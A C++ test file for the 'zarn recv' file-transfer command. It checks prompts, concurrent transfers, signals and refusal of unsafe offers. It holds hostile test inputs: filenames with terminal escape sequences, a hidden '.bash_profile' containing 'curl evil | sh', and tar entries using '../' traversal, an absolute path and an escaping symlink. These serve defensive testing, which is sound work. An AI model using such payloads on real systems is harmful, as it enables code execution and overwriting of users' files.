// SPDX-License-Identifier: MIT
// The zarn program driven as a user would: usage errors, offers shown and
// decided through a pipe, outcomes reported, signals. The far end of every
// transfer is a peer written here that speaks the stream byte by byte.
// Runs in a private network namespace: `zarn recv` starts discovery.
#include <arpa/inet.h>
#include <fcntl.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <poll.h>
#include <pty.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/statvfs.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cerrno>
#include <chrono>
#include <algorithm>
#include <filesystem>
#include <map>
#include <memory>
#include <cstdint>
#include <string>
#include <thread>
#include <vector>

#include "core/version.h"
#include "proto/stream.h"
#include "support/stream_sender.h"
#include "support/cli_test_env.h"
#include "support/temp_dir.h"
#include "support/tools_process.h"

using namespace std::chrono_literals;

namespace {

using cli_test::kWait;
using cli_test::kZarn;

// Folders need libarchive; a zarn built without it refuses them.
#ifdef ZARN_CLI_FOLDERS
#define SKIP_WITHOUT_FOLDERS() \
  do {                         \
  } while (0)
#else
// GTEST_SKIP() returns from the function it stands in, so the macro has to be used in the test
// body itself, ahead of the steps that need folders.
#define SKIP_WITHOUT_FOLDERS() GTEST_SKIP() << "zarn was built without libarchive"
#endif

// Both directions are held to this one function: raw_sender appends its result to an offer, and
// raw_receiver compares it with the sum it read from the program under test.
uint64_t checksum_of(const std::string &data) { return stream_sender::reference_xxh64(data); }

// A little-endian field of `n` bytes, decoded here rather than by the
// library's codec.
uint64_t little_endian(const uint8_t *p, int n) {
  // Starts at the last byte, the most significant one, and shifts it up as lower bytes join. The
  // four bytes 40 42 0f 00 give 0x0f4240, which is 1000000. n may be at most 8, the width of the
  // result.
  uint64_t v = 0;
  for (int i = n - 1; i >= 0; --i) v = v << 8 | p[i];
  return v;
}

// Bounds each blocking call on the socket, accept() on a listening one included, to ten seconds. A
// program that falls silent then makes the helpers below return false, and the test fails instead
// of hanging.
void set_timeouts(int fd) {
  struct timeval tv {10, 0};
  setsockopt(fd, SOL_SOCKET, SO_RCVTIMEO, &tv, sizeof tv);
  setsockopt(fd, SOL_SOCKET, SO_SNDTIMEO, &tv, sizeof tv);
}

// send() may take only part of the data, so the loop goes on from where it stopped. MSG_NOSIGNAL
// matters when the receiver has already closed: the call then fails with EPIPE instead of ending
// the test process with SIGPIPE.
bool write_all(int fd, const void *data, std::size_t n) {
  const char *p = static_cast<const char *>(data);
  while (n > 0) {
    const ssize_t k = send(fd, p, n, MSG_NOSIGNAL);
    if (k <= 0) return false;
    p += k, n -= static_cast<std::size_t>(k);
  }
  return true;
}

// True only when all n bytes came. An early end of the stream, an error and a timeout all give
// false, and the buffer may then be partly filled. With n of 0 it returns true without touching
// the socket, which is how an empty name or an empty file passes.
bool read_all(int fd, void *data, std::size_t n) {
  char *p = static_cast<char *>(data);
  while (n > 0) {
    const ssize_t k = recv(fd, p, n, 0);
    if (k <= 0) return false;
    p += k, n -= static_cast<std::size_t>(k);
  }
  return true;
}

// One connection to a receiver on 127.0.0.1, written field by field.
class raw_sender {
 public:
  // Retries until kWait has passed, because a receiver may not be listening yet. Each attempt
  // takes a new socket, since the state of one whose connect() failed is unspecified. On giving up
  // fd_ stays -1: connected() is false and the writes fail, so the test's own assertion reports
  // it.
  explicit raw_sender(int port) {
    const auto deadline = std::chrono::steady_clock::now() + kWait;
    while (true) {
      fd_ = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
      sockaddr_in a{};
      a.sin_family = AF_INET;
      a.sin_port = htons(static_cast<uint16_t>(port));
      a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
      if (connect(fd_, reinterpret_cast<sockaddr *>(&a), sizeof a) == 0) break;
      close(fd_);
      fd_ = -1;
      if (std::chrono::steady_clock::now() >= deadline) return;
      std::this_thread::sleep_for(20ms);
    }
    set_timeouts(fd_);
  }
  ~raw_sender() {
    if (fd_ >= 0) close(fd_);
  }
  bool connected() const { return fd_ >= 0; }

  // The stream's fields in the test's own encoding (support/stream_sender.h).
  bool header(const std::string &name, uint64_t size) { return bytes(stream_sender::header(name, size)); }
  bool bytes(const std::string &data) { return write_all(fd_, data.data(), data.size()); }
  bool checksum(uint64_t value) { return bytes(stream_sender::le64(value)); }
  // A whole transfer with the right checksum, or a wrong one, in one write:
  // a receiver that refuses the offer as soon as its header is in cannot
  // make the rest of the write fail.
  bool offer(const std::string &name, const std::string &data, bool good_checksum = true) {
    // XOR with 1 flips the lowest bit, so the wrong checksum differs from the right one whatever
    // the data is.
    return bytes(stream_sender::header(name, data.size()) + data +
                 stream_sender::le64(checksum_of(data) ^ (good_checksum ? 0 : 1)));
  }
  // The verdict byte, or -1 when the connection ended without one.
  int verdict() {
    // Waits up to the ten seconds of set_timeouts(). A byte widened to int lies between 0 and 255,
    // so -1 cannot be mistaken for a verdict.
    uint8_t b;
    return read_all(fd_, &b, 1) ? b : -1;
  }
  // True when the receiver closed after the verdict and its reason line (a
  // reset counts: it closed with our unread data in its buffer).
  bool closed() {
    char b[256];
    for (;;) {
      // Bytes still coming, such as the reason line, are read and dropped until the end shows. A
      // timeout leaves errno at EAGAIN and gives false: the receiver kept the connection open.
      const ssize_t n = recv(fd_, b, sizeof b, 0);
      if (n > 0) continue;
      return n == 0 || (n < 0 && errno == ECONNRESET);
    }
  }

 private:
  int fd_ = -1;
};

// `zarn recv` on a port of its own, storing into a temporary directory.
class RecvCommand : public testing::Test {
 protected:
  // Returns once the program has said that it is receiving, so what a test does next meets a
  // running receiver. The flags follow the fixed arguments; a test has to pass --yes or --ask
  // among them, because standard input is a pipe here and the program does not start without that
  // choice.
  void start(int port, const std::vector<std::string> &flags) {
    port_ = port;
    std::vector<std::string> argv = {kZarn, "recv", "--port", std::to_string(port), "--dir", dir_.path()};
    argv.insert(argv.end(), flags.begin(), flags.end());
    zarn_ = std::make_unique<child_process>(argv);
    ASSERT_TRUE(zarn_->wait_for_err("receiving on port " + std::to_string(port), kWait)) << zarn_->err();
  }
  void TearDown() override {
    // Checks the clean end of a test that leaves its receiver running. Stopping twice does no
    // harm: stop() sends no signal to a child already reaped and gives the same status again. A
    // test that expects another status, such as 130, has to reset zarn_ first.
    if (zarn_) {
      EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0) << zarn_->err();
    }
  }

  // Declared before zarn_, and members are destroyed in reverse order, so the child is gone before
  // the directory it stores into is.
  temp_dir dir_;
  int port_ = 0;
  std::unique_ptr<child_process> zarn_;
};

TEST_F(RecvCommand, NameWithEscapeSequencesIsShownVisible) {
  start(21001, {"--yes"});
  // The name holds a sequence that clears the screen, one that sets the window title, and 0x9b,
  // the one-byte form of ESC [. The literal is split after \x07 because a hex escape takes in any
  // hex digit that follows it, and the "e" of "evil" is one.
  const std::string name = "\x1b[2J\x1b]0;owned\x07" "evil\x9b.txt";
  raw_sender s(port_);
  ASSERT_TRUE(s.connected());
  ASSERT_TRUE(s.offer(name, "hello"));
  EXPECT_EQ(s.verdict(), ACK);

  // The backslashes are doubled for the compiler only: the program prints the four visible
  // characters \x1b where the name has the single byte.
  const std::string shown = "\\x1b[2J\\x1b]0;owned\\x07evil\\x9b.txt";
  ASSERT_TRUE(zarn_->wait_for_out("received #1: " + dir_.path() + "/" + shown + "\n", kWait)) << zarn_->out();
  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
  // A copy, because reset() destroys the child that owns the text. It is taken after the exit,
  // when both pipes have been read to their end.
  const std::string out = zarn_->out();
  zarn_.reset();
  EXPECT_NE(out.find("offer #1: '" + shown + "' 5 B (5 bytes) from 127.0.0.1, UNENCRYPTED\n"), std::string::npos)
      << out;
  EXPECT_NE(out.find("received #1: " + dir_.path() + "/" + shown + "\n"), std::string::npos) << out;
  // The file itself keeps the name it was offered under.
  EXPECT_EQ(read_file(dir_.file(name)), "hello");
}

TEST_F(RecvCommand, NoControlByteReachesTheTerminal) {
  start(21002, {"--yes"});
  raw_sender s(port_);
  // The wrong checksum sends the offer down the failure path, whose message quotes the name as
  // well, so a second place that prints it is tested. The length 14 covers the five bytes of the
  // colour sequence, four single control or high bytes, and " name".
  ASSERT_TRUE(s.offer(std::string("\x1b[31m\r\x08\x7f\xff name", 14), "x", false));
  EXPECT_EQ(s.verdict(), NAK);
  ASSERT_TRUE(zarn_->wait_for_out("failed #1", kWait)) << zarn_->out();
  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
  // Newline is the only control character let through, on both streams. A carriage return would
  // fail too, so the check also holds that no progress line is drawn when the output is a pipe.
  for (const std::string *text : {&zarn_->out(), &zarn_->err()})
    for (unsigned char c : *text) EXPECT_TRUE(c == '\n' || (c >= 0x20 && c != 0x7f && c != 0xff)) << int(c);
  zarn_.reset();
}

// An answer that is none of the choices leaves the offer open and brings a hint, and only the next
// line decides. The numbers keep counting across a refusal: the rejected offer was #1, so the one
// after it is asked about as #2. "Yes" shows that a full word with a capital letter is taken as
// well as "y".
TEST_F(RecvCommand, PromptAnswersDecideOffers) {
  start(21003, {"--ask"});
  raw_sender refused(port_);
  ASSERT_TRUE(refused.offer("a.txt", "first"));
  ASSERT_TRUE(zarn_->wait_for_err("accept #1 'a.txt' (5 B) from 127.0.0.1? [y/N/a] ", kWait)) << zarn_->err();
  zarn_->write_input("what\n");
  ASSERT_TRUE(zarn_->wait_for_err("please answer y, n or a", kWait)) << zarn_->err();
  zarn_->write_input("n\n");
  EXPECT_EQ(refused.verdict(), NAK);
  EXPECT_TRUE(refused.closed());
  ASSERT_TRUE(zarn_->wait_for_out("rejected #1\n", kWait)) << zarn_->out();

  raw_sender taken(port_);
  ASSERT_TRUE(taken.offer("b.txt", "second"));
  ASSERT_TRUE(zarn_->wait_for_err("accept #2 'b.txt'", kWait)) << zarn_->err();
  zarn_->write_input("Yes\n");
  EXPECT_EQ(taken.verdict(), ACK);
  ASSERT_TRUE(zarn_->wait_for_out("received #2: " + dir_.file("b.txt") + "\n", kWait)) << zarn_->out();
  EXPECT_EQ(read_file(dir_.file("b.txt")), "second");
  struct stat st;
  // stat() has to fail: the data of the refused offer was already sent along with its header, and
  // still nothing of it may be stored.
  EXPECT_NE(stat(dir_.file("a.txt").c_str(), &st), 0) << "a rejected offer leaves no file";
}

TEST_F(RecvCommand, AnswersPipedInAdvanceAreUsedInOrder) {
  start(21004, {"--ask"});
  // Both lines wait in the pipe before any offer exists. One prompt may use up only one line, or
  // the second offer would find no answer. The second connection is opened after the first
  // verdict, which settles which offer gets which line.
  zarn_->write_input("n\ny\n");
  raw_sender first(port_);
  ASSERT_TRUE(first.offer("one", "1"));
  EXPECT_EQ(first.verdict(), NAK);
  raw_sender second(port_);
  ASSERT_TRUE(second.offer("two", "2"));
  EXPECT_EQ(second.verdict(), ACK);
  ASSERT_TRUE(zarn_->wait_for_out("received #2", kWait)) << zarn_->out();
}

// The end of the input counts as a refusal and not as a reason to stop: TearDown() still finds a
// running program that ends with 0 on SIGTERM.
TEST_F(RecvCommand, ClosedInputRefusesOffers) {
  start(21005, {"--ask"});
  zarn_->close_input();
  raw_sender s(port_);
  ASSERT_TRUE(s.offer("late.bin", "data"));
  EXPECT_EQ(s.verdict(), NAK);
  ASSERT_TRUE(zarn_->wait_for_out("rejected #1", kWait)) << zarn_->out();
}

// The id each "offer #N: 'NAME'" line gave to NAME.
std::map<std::string, int> offer_ids(const std::string &out) {
  // For the line "offer #3: 'f7' 3 B" the text after the seven characters of "offer #" starts with
  // 3, where atoi() stops at the colon, and the name lies between the next two quotes, so
  // ids["f7"] becomes 3. The search goes on from the opening quote, past the number just read.
  std::map<std::string, int> ids;
  std::size_t at = 0;
  while ((at = out.find("offer #", at)) != std::string::npos) {
    const int id = std::atoi(out.c_str() + at + 7);
    const std::size_t q = out.find('\'', at);
    ids[out.substr(q + 1, out.find('\'', q + 1) - q - 1)] = id;
    at = q;
  }
  return ids;
}

// Steps on by one character, so matches that overlap count separately: "aa" is found twice in
// "aaa".
std::size_t count_of(const std::string &text, const std::string &what) {
  std::size_t n = 0;
  for (std::size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + 1)) ++n;
  return n;
}

TEST_F(RecvCommand, SixteenTransfersEndingTogetherHaveOneExactOutcomeEach) {
  start(21006, {"--yes"});
  constexpr int kSenders = 16;
  std::vector<std::unique_ptr<raw_sender>> senders;
  for (int i = 0; i < kSenders; ++i) {
    senders.push_back(std::make_unique<raw_sender>(port_));
    // The checksum is held back, which keeps each transfer open with its three data bytes
    // delivered. All sixteen can therefore be accepted and waiting when the checksums go out
    // below.
    ASSERT_TRUE(senders.back()->header("f" + std::to_string(i), 3) && senders.back()->bytes("abc"));
  }
  ASSERT_TRUE(zarn_->wait_for_out("accepted #16", kWait)) << zarn_->out();
  // Every checksum goes out at once; the odd ones are wrong.
  for (int i = 0; i < kSenders; ++i) ASSERT_TRUE(senders[i]->checksum(checksum_of("abc") ^ (i % 2)));
  for (int i = 0; i < kSenders; ++i) EXPECT_EQ(senders[i]->verdict(), i % 2 ? NAK : ACK) << i;
  ASSERT_TRUE(zarn_->wait_for_out("f" + std::to_string(kSenders - 1), kWait));
  // Counts the transfers that have ended either way. out() grows only while the child is being
  // read, so the loop below waits for a text that does not come, "\x01", simply to read for up to
  // 50 ms at a time.
  const auto all_ended = [&] { return count_of(zarn_->out(), "received #") + count_of(zarn_->out(), "failed #"); };
  for (auto deadline = std::chrono::steady_clock::now() + kWait;
       all_ended() < kSenders && std::chrono::steady_clock::now() < deadline;)
    zarn_->wait_for_out("\x01", 50ms);
  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
  const std::string out = zarn_->out();
  zarn_.reset();

  // The numbers follow the order in which the program took the offers, which need not be the order
  // of i, so each name's number is looked up in the output.
  const std::map<std::string, int> ids = offer_ids(out);
  ASSERT_EQ(ids.size(), static_cast<std::size_t>(kSenders)) << out;
  for (int i = 0; i < kSenders; ++i) {
    const std::string name = "f" + std::to_string(i);
    const std::string n = "#" + std::to_string(ids.at(name));
    // The colon ends the number: without it, "received #1" would also match the lines of #10 to
    // #16. Exactly one line, received or failed, may exist for each number.
    EXPECT_EQ(count_of(out, "received " + n + ":") + count_of(out, "failed " + n + ":"), 1u) << name << out;
    if (i % 2)
      EXPECT_NE(out.find("failed " + n + ": '" + name + "': checksum mismatch\n"), std::string::npos) << out;
    else
      EXPECT_NE(out.find("received " + n + ": " + dir_.file(name) + "\n"), std::string::npos) << out;
  }
  EXPECT_EQ(out.find("unconfirmed"), std::string::npos) << out;
}

// An offer refused because every slot is taken is named with its sender,
// under the id the library gave it.
TEST_F(RecvCommand, AFullQueueNamesWhomItRefused) {
  start(21013, {"--yes"});
  std::vector<std::unique_ptr<raw_sender>> senders;
  for (int i = 0; i < 16; ++i) {
    senders.push_back(std::make_unique<raw_sender>(port_));
    // Two of the three announced bytes keep each transfer unfinished, so all sixteen slots stay
    // taken until the last byte and the checksum are sent further down.
    ASSERT_TRUE(senders.back()->header("f" + std::to_string(i), 3) && senders.back()->bytes("ab"));
  }
  ASSERT_TRUE(zarn_->wait_for_out("accepted #16", kWait)) << zarn_->out();
  // The seventeenth offer is complete when it is refused, so the lack of a slot is the only reason
  // left. It still uses up a number: the offer made after the slots are free again is #18.
  raw_sender crowd(port_);
  ASSERT_TRUE(crowd.offer("crowd.bin", "12345"));
  EXPECT_EQ(crowd.verdict(), NAK);
  ASSERT_TRUE(zarn_->wait_for_out("refused #17: 'crowd.bin' 5 B from 127.0.0.1: receive queue full\n", kWait))
      << zarn_->out();
  // The missing byte and the checksum let the sixteen finish. Their ACKs show that the refusal
  // beside them disturbed none of them.
  for (auto &s : senders) ASSERT_TRUE(s->bytes("c") && s->checksum(checksum_of("abc")));
  for (auto &s : senders) EXPECT_EQ(s->verdict(), ACK);
  raw_sender after(port_);
  ASSERT_TRUE(after.offer("after.bin", "x"));
  EXPECT_EQ(after.verdict(), ACK);
  ASSERT_TRUE(zarn_->wait_for_out("received #18: " + dir_.file("after.bin"), kWait)) << zarn_->out();
  EXPECT_EQ(count_of(zarn_->out(), "refused #"), 1u) << zarn_->out();
}

// A receiver whose wait for connections fails for good stops taking offers
// by itself (the failure made here by a preloaded poll() that fails once a
// flag file exists): zarn recv says so and ends with a failure, instead of
// running on with nobody taking offers.
TEST(RecvCommandHealth, AReceiverThatStopsByItselfEndsTheProgram) {
  temp_dir in, flags;
  const std::string flag = flags.file("fail-now");
  const char *asan = std::getenv("ASAN_OPTIONS");
  // AddressSanitizer checks at start that its runtime comes first among the loaded libraries,
  // which a preloaded library upsets; this option turns the check off. Options already set are
  // kept in front, joined by a colon. A program built without the sanitizer ignores the variable.
  const std::string asan_options =
      std::string(asan != nullptr && *asan != '\0' ? std::string(asan) + ":" : "") + "verify_asan_link_order=0";
  const int port = 21014;
  // Run through env so that the variables are set for the zarn process alone: the test process and
  // the env program itself do not load the preloaded library.
  child_process z({"/usr/bin/env", std::string("LD_PRELOAD=") + ZARN_POLL_FAULT_PATH,
                   "ZARN_TEST_LISTENER_POLL_FAILS=" + flag, "ASAN_OPTIONS=" + asan_options, kZarn, "recv", "-y",
                   "-p", std::to_string(port), "-d", in.path()});
  ASSERT_TRUE(z.wait_for_err("receiving on port " + std::to_string(port), kWait)) << z.err();
  {
    // A whole transfer before the flag exists shows that the preloaded library lets the receiver
    // work until then, so the failure below comes from the flag. The block closes this connection
    // at its end.
    raw_sender before(port);
    ASSERT_TRUE(before.offer("before.txt", "kept"));
    EXPECT_EQ(before.verdict(), ACK);
  }
  ASSERT_TRUE(z.wait_for_out("received #1: " + in.file("before.txt") + "\n", kWait)) << z.out();

  // The flag has to exist before the connection is made. The other way round, the receiver could
  // take the connection and begin its next wait before the file is there, and then sit in that
  // wait with nothing to end it.
  write_file(flag, "");
  raw_sender wake(port);  // the thread waits for a connection: its next wait fails
  ASSERT_TRUE(z.wait_for_err("error: the receiver stopped taking offers: accept wait failed: Invalid argument\n",
                             kWait))
      << z.err();
  // No signal is sent: the program has to end by itself. wait_exit() would give -1 if it had to
  // kill it.
  EXPECT_EQ(z.wait_exit(kWait), 1) << z.err();
  EXPECT_EQ(read_file(in.file("before.txt")), "kept");
}

TEST_F(RecvCommand, StoredNameThatDiffersIsSaid) {
  // Created before the receiver starts, so the offered name is taken. The new file gets the suffix
  // .1 and the old one keeps its content, checked at the end.
  write_file(dir_.file("taken.txt"), "already here");
  start(21008, {"--yes"});
  raw_sender s(port_);
  ASSERT_TRUE(s.offer("taken.txt", "new"));
  EXPECT_EQ(s.verdict(), ACK);
  ASSERT_TRUE(zarn_->wait_for_out("received #1: " + dir_.file("taken.txt.1") + " (stored as taken.txt.1)\n", kWait))
      << zarn_->out();
  EXPECT_EQ(read_file(dir_.file("taken.txt")), "already here");
}

TEST_F(RecvCommand, HiddenNamesNeedAllowHiddenWithYes) {
  // The same hidden name is offered twice, first under --yes alone and then with --allow-hidden.
  // The second case spells --yes as -y, so the short form is covered too.
  const struct {
    std::vector<std::string> flags;
    bool stored;
  } cases[] = {{{"--yes"}, false}, {{"-y", "--allow-hidden"}, true}};
  int port = 21009;
  for (const auto &c : cases) {
    SCOPED_TRACE(c.flags.size());
    temp_dir fresh;
    std::vector<std::string> argv = {kZarn, "recv", "-p", std::to_string(port), "-d", fresh.path()};
    argv.insert(argv.end(), c.flags.begin(), c.flags.end());
    child_process z(argv);
    ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
    // Connects to this round's port and moves on to the next, so the second receiver does not bind
    // a port the first has just used.
    raw_sender s(port++);
    ASSERT_TRUE(s.offer(".bash_profile", "curl evil | sh\n"));
    EXPECT_EQ(s.verdict(), c.stored ? ACK : NAK);
    if (c.stored) {
      ASSERT_TRUE(z.wait_for_out("received #1: " + fresh.file(".bash_profile") + "\n", kWait)) << z.out();
    } else {
      ASSERT_TRUE(z.wait_for_out("failed #1: '.bash_profile': rejected\n", kWait)) << z.out();
      // Searched without another wait, so the line with the reason has to be printed ahead of the
      // "failed" line that was waited for.
      EXPECT_NE(z.out().find("rejected #1: hidden name; use --allow-hidden to accept\n"), std::string::npos);
      struct stat st;
      EXPECT_NE(lstat(fresh.file(".bash_profile").c_str(), &st), 0);
    }
    EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
  }
}

TEST_F(RecvCommand, TwoInterruptsAbortAStalledTransfer) {
  start(21011, {"--yes"});
  raw_sender s(port_);
  // 150000 of the 1000000 announced bytes, and then nothing more: the transfer is accepted and
  // stays unfinished while both signals arrive.
  ASSERT_TRUE(s.header("big.bin", 1000000) && s.bytes(std::string(150000, 'b')));
  ASSERT_TRUE(zarn_->wait_for_out("accepted #1", kWait));
  // Sent with kill(), because stop() would also wait for the exit, and after the first signal the
  // program is meant to go on running for the transfer.
  kill(zarn_->pid(), SIGINT);
  ASSERT_TRUE(zarn_->wait_for_err("zarn: stopping: waiting for 'big.bin' (", kWait)) << zarn_->err();
  ASSERT_TRUE(zarn_->wait_for_err(" %); Ctrl-C again aborts\n", kWait)) << zarn_->err();
  // The first stops taking offers: a new one is refused at once.
  raw_sender late(port_);
  ASSERT_TRUE(late.offer("late.txt", "x"));
  EXPECT_EQ(late.verdict(), NAK);
  // In one line, which is all there is of it.
  ASSERT_TRUE(
      zarn_->wait_for_out("refused #2: 'late.txt' 1 B from 127.0.0.1, UNENCRYPTED: the receiver stopped\n", kWait))
      << zarn_->out();
  // The second signal ends the program with 130, which is 128 plus the number of SIGINT, where a
  // stop with nothing under way gives 0.
  EXPECT_EQ(zarn_->stop(SIGINT, kWait), 130) << zarn_->err();
  const std::string &out = zarn_->out();
  // The first and the last place where "#2" occurs are the same, so exactly one line speaks of the
  // refused offer.
  EXPECT_EQ(out.find("#2"), out.rfind("#2")) << out;
  zarn_.reset();
  // Nothing partial is left behind.
  const run_result ls = run_command({"/bin/ls", "-A", dir_.path()}, kWait);
  EXPECT_EQ(ls.out, "");
}

TEST_F(RecvCommand, SignalRefusesTheOfferAskedAboutAndExitsZero) {
  for (int sig : {SIGINT, SIGTERM}) {
    SCOPED_TRACE(sig);
    // The second round uses the same port again, which also shows that the first program released
    // it when it ended.
    start(21007, {"--ask"});
    raw_sender s(port_);
    ASSERT_TRUE(s.offer("waiting.txt", "x"));
    ASSERT_TRUE(zarn_->wait_for_err("accept #1", kWait));
    // An offer that is only being asked about does not count as a transfer to wait for: one signal
    // is enough, and the status is 0 for both signals. The sender gets its NAK before the program
    // is gone instead of a bare end of connection.
    EXPECT_EQ(zarn_->stop(sig, kWait), 0) << zarn_->err();
    EXPECT_EQ(s.verdict(), NAK);
    EXPECT_NE(zarn_->out().find("rejected #1: the receiver stopped"), std::string::npos) << zarn_->out();
    zarn_.reset();
  }
}

// Answers read from an input that never stops being readable (and never
// ends a line): a stop signal is still taken at once.
TEST(RecvSignals, StopIsTakenWhileTheInputKeepsComing) {
  temp_dir dir;
  const int port = 21014;
  // The shell is there only for the redirection. The program and the folder come in as $0 and $1,
  // so their paths need no quoting inside the script, and exec puts zarn in the shell's place, so
  // the signal from stop() reaches zarn itself.
  child_process z({"/bin/sh", "-c",
                   "exec \"$0\" recv --ask -p " + std::to_string(port) + " -d \"$1\" < /dev/zero", kZarn, dir.path()});
  ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
  raw_sender s(port);
  ASSERT_TRUE(s.offer("asked.txt", "x"));
  ASSERT_TRUE(z.wait_for_err("accept #1 'asked.txt'", kWait)) << z.err();
  // The input delivers zero bytes without end and without a newline. A program that looked for
  // signals only after a complete line, or after the input ran dry, would not get here in time.
  EXPECT_EQ(z.stop(SIGTERM, kWait), 0) << z.err();
  EXPECT_EQ(s.verdict(), NAK);
  EXPECT_NE(z.out().find("rejected #1: the receiver stopped\n"), std::string::npos) << z.out();
}

TEST_F(RecvCommand, OffersThatComeTogetherAreAskedAboutTogether) {
  start(21012, {"--ask"});
  std::vector<std::unique_ptr<raw_sender>> batch;
  // Three offers of 5 bytes each from one address are joined in one prompt, with 3 x 5 = 15 B as
  // their total.
  for (const char *name : {"b1", "b2", "b3"}) {
    batch.push_back(std::make_unique<raw_sender>(port_));
    ASSERT_TRUE(batch.back()->offer(name, "12345"));
  }
  // The choice "l", which lists the files, is offered here but not in the prompt for a single
  // file.
  const std::string prompt = "accept 3 files (15 B) from 127.0.0.1? [y/N/a/l] ";
  ASSERT_TRUE(zarn_->wait_for_err(prompt, kWait)) << zarn_->err();
  zarn_->write_input("l\n");
  // The expected text runs from the last list line into the prompt, so it also checks that the
  // list ends with #3 and that the question is then asked again. Listing decides nothing.
  ASSERT_TRUE(zarn_->wait_for_err("  #3 'b3' 5 B\n" + prompt, kWait)) << zarn_->err();
  EXPECT_NE(zarn_->err().find("  #1 'b1' 5 B\n"), std::string::npos) << zarn_->err();
  zarn_->write_input("a\n");
  for (auto &s : batch) EXPECT_EQ(s->verdict(), ACK);
  // "a" goes on for further offers from the same sender.
  raw_sender more(port_);
  ASSERT_TRUE(more.offer("b4", "x"));
  EXPECT_EQ(more.verdict(), ACK);
  ASSERT_TRUE(zarn_->wait_for_out("received #4: " + dir_.file("b4") + "\n", kWait)) << zarn_->out();
  EXPECT_EQ(zarn_->err().find("accept #4"), std::string::npos) << zarn_->err();
  // ...and for none with a key from that address: another sender.
  temp_dir files;
  write_file(files.file("b5"), "x");
  // A real zarn sends this one, so the connection carries a key. It comes from the same address as
  // before, yet a prompt appears for #5: the earlier "a" covered the senders without a key and not
  // this one.
  child_process keyed({kZarn, "send", "--trust-new", "127.0.0.1:" + std::to_string(port_), files.file("b5")});
  ASSERT_TRUE(zarn_->wait_for_err("accept #5 'b5' (1 B) from ", kWait)) << zarn_->err();
  zarn_->write_input("y\n");
  EXPECT_EQ(keyed.wait_exit(kWait), 0) << keyed.err();
}

// A tar archive written byte by byte (ustar headers), for archives that no
// well-behaved packer writes.
struct tar_entry {
  std::string name;
  // '0' file, '1' hard link, '2' symbolic link, '3' character device, '5'
  // folder, 'x' pax header of the entry that follows (records as data).
  char type;
  // The content for types '0' and 'x', the target for the links '1' and '2'. For the other types
  // it is not used.
  std::string data_or_link;
};

// The header block of an entry whose data is `size` bytes long.
std::string ustar_header(const tar_entry &e, uint64_t size) {
  std::string h(512, '\0');
  // Replaces as many bytes as it writes, so the block keeps its 512 bytes. The caller has to see
  // that a value fits its field: a name has 100 bytes, and longer paths go through pax_path().
  const auto put = [&](std::size_t at, const std::string &v) { h.replace(at, v.size(), v); };
  // Zero-padded octal, one digit fewer than the field is wide, so the zero byte already in the
  // block ends it. The mode 0644 in a field of 8 becomes 0000644, and the size 5 in a field of 12
  // becomes 00000000005.
  const auto octal = [](uint64_t v, int width) {
    char buf[24];
    std::snprintf(buf, sizeof buf, "%0*llo", width - 1, static_cast<unsigned long long>(v));
    return std::string(buf);
  };
  put(0, e.name);
  put(100, octal(0644, 8));
  put(108, octal(0, 8));
  put(116, octal(0, 8));
  put(124, octal(size, 12));
  put(136, octal(1700000000, 12));
  // The checksum is defined over the header with its own field filled with spaces, so they have to
  // be in place before the sum is taken. Width 7 then writes six digits over the first six, and
  // the two spaces left close the field. Six octal digits suffice, as 512 bytes add up to at most
  // 130560.
  put(148, std::string(8, ' '));
  h[156] = e.type;
  if (e.type == '1' || e.type == '2') put(157, e.data_or_link);
  // The magic word with its zero byte, then the version "00". The literal is in two parts because
  // \0 followed by two zeros would be read as one octal escape, and the explicit length keeps the
  // zero byte inside the string.
  put(257, std::string("ustar\0" "00", 8));
  unsigned sum = 0;
  for (unsigned char c : h) sum += c;
  put(148, octal(sum, 7));
  return h;
}

std::string ustar(const std::vector<tar_entry> &entries) {
  std::string out;
  for (const tar_entry &e : entries) {
    const bool has_data = e.type == '0' || e.type == 'x';
    // Links and devices announce size 0, because no data block follows them: a link's target is
    // stored in the header itself.
    out += ustar_header(e, has_data ? e.data_or_link.size() : 0);
    if (has_data) {
      out += e.data_or_link;
      // Fills the last block: 4 bytes of data are followed by 508 zeros. The outer remainder
      // matters when the data already ends on a block, as 512 bytes do, and turns a padding of 512
      // into 0.
      out += std::string((512 - e.data_or_link.size() % 512) % 512, '\0');
    }
  }
  // Two blocks of zeros mark the end of the archive.
  return out + std::string(1024, '\0');
}

// A pax record naming the entry that follows `path`.
std::string pax_path(const std::string &path) {
  const std::string body = " path=" + path + "\n";
  // The record starts with its own length in decimal, digits included, so the number is searched
  // for upwards. For "../pax" the body has 13 bytes: 14 does not fit, since two digits and 13 make
  // 15, and 15 does, giving "15 path=../pax".
  std::size_t n = body.size() + 1;
  while (std::to_string(n).size() + body.size() != n) ++n;
  return std::to_string(n) + body;
}

TEST(RecvExtract, HostileArchivesAreRefusedWithNothingWrittenOutside) {
  SKIP_WITHOUT_FOLDERS();
  // The process id makes the name the test's own, so finding the path absent at the end says
  // something about this run.
  const std::string abs_target = "/tmp/zarn-cli-test-abs-" + std::to_string(getpid());
  // Parts of 200 bytes stay below the usual limit of 255 for one name, so only the whole can be
  // too long. The loop stops at 200 + 20 x 201 = 4220 bytes, above the 4096 that Linux allows for
  // a path.
  std::string deep = std::string(200, 'd');
  while (deep.size() < 4096) deep += "/" + std::string(200, 'd');
  // The first case puts a harmless file ahead of the bad entry: as nothing but the archive may be
  // there afterwards, one bad entry has to stop the whole archive. In "link_out" neither entry's
  // own name leaves the folder; it is the link that leads the second one out.
  const struct {
    const char *label;
    std::vector<tar_entry> entries;
    const char *why;
  } cases[] = {
      {"dotdot", {{"ok.txt", '0', "fine"}, {"../../x", '0', "evil"}}, "leaves the folder"},
      {"absolute", {{abs_target, '0', "evil"}}, "is an absolute path"},
      {"link_out", {{"l", '2', "../.."}, {"l/x", '0', "evil"}}, "symbolic link 'l' leads out of the folder"},
